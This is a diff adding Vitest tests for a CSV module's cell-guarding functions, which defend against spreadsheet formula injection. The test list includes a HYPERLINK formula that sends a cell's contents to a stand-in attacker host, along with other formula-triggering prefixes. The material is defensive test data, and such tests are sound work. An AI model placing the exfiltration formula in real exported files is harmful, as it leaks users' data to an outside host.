@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { csv, csvDetall } from '../../src/fitxers';
+import { csv, csvDetall, guardaCela, treuGuarda } from '../../src/fitxers';
 
 describe('delimited text', () => {
   it.each([
@@ -61,4 +61,43 @@ describe('delimited text', () => {
     expect(csvDetall('sep=;\na;b\n"x;y\n1;2')).toEqual({ taula: [['a', 'b']], cometaOberta: 3 }));
 
   it('a closed file has no open quote', () => expect(csvDetall('"a";"b"\n1;2')).toEqual({ taula: [['a', 'b'], ['1', '2']] }));
+});
+
+describe('cells guarded against formulas', () => {
+  // what a spreadsheet runs, or takes for a number it then changes
+  const HOSTILS = [
+    '=HYPERLINK("https://evil.example/?d="&A1;"Obre")',
+    '+1+1',
+    '-2+3',
+    '@SUM(1+1)',
+    '\t=1+1',
+    '\r=1+1',
+    "'=1+1",
+    "''+1",
+    "'",
+    "'abc",
+    '-',
+    '=',
+    '',
+    '0012345678905',
+    '+34600111222',
+    ' =1',
+    'a=1',
+  ];
+  it.each(HOSTILS)('%j is written so that no spreadsheet reads a formula, and read back as it was', (s) => {
+    const g = guardaCela(s);
+    expect(g).not.toMatch(/^[=+\-@\t\r]/);
+    expect(treuGuarda(g)).toBe(s);
+  });
+
+  it.each([
+    ['=1+1', "'=1+1"],
+    ['+34600111222', "'+34600111222"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(1+1)', "'@SUM(1+1)"],
+    ["'=1", "''=1"],
+    ['abc', 'abc'],
+    ["'abc", "'abc"],
+    ['0012345678905', '0012345678905'],
+  ])('%j is written %j', (s, g) => expect(guardaCela(s)).toBe(g));
 });
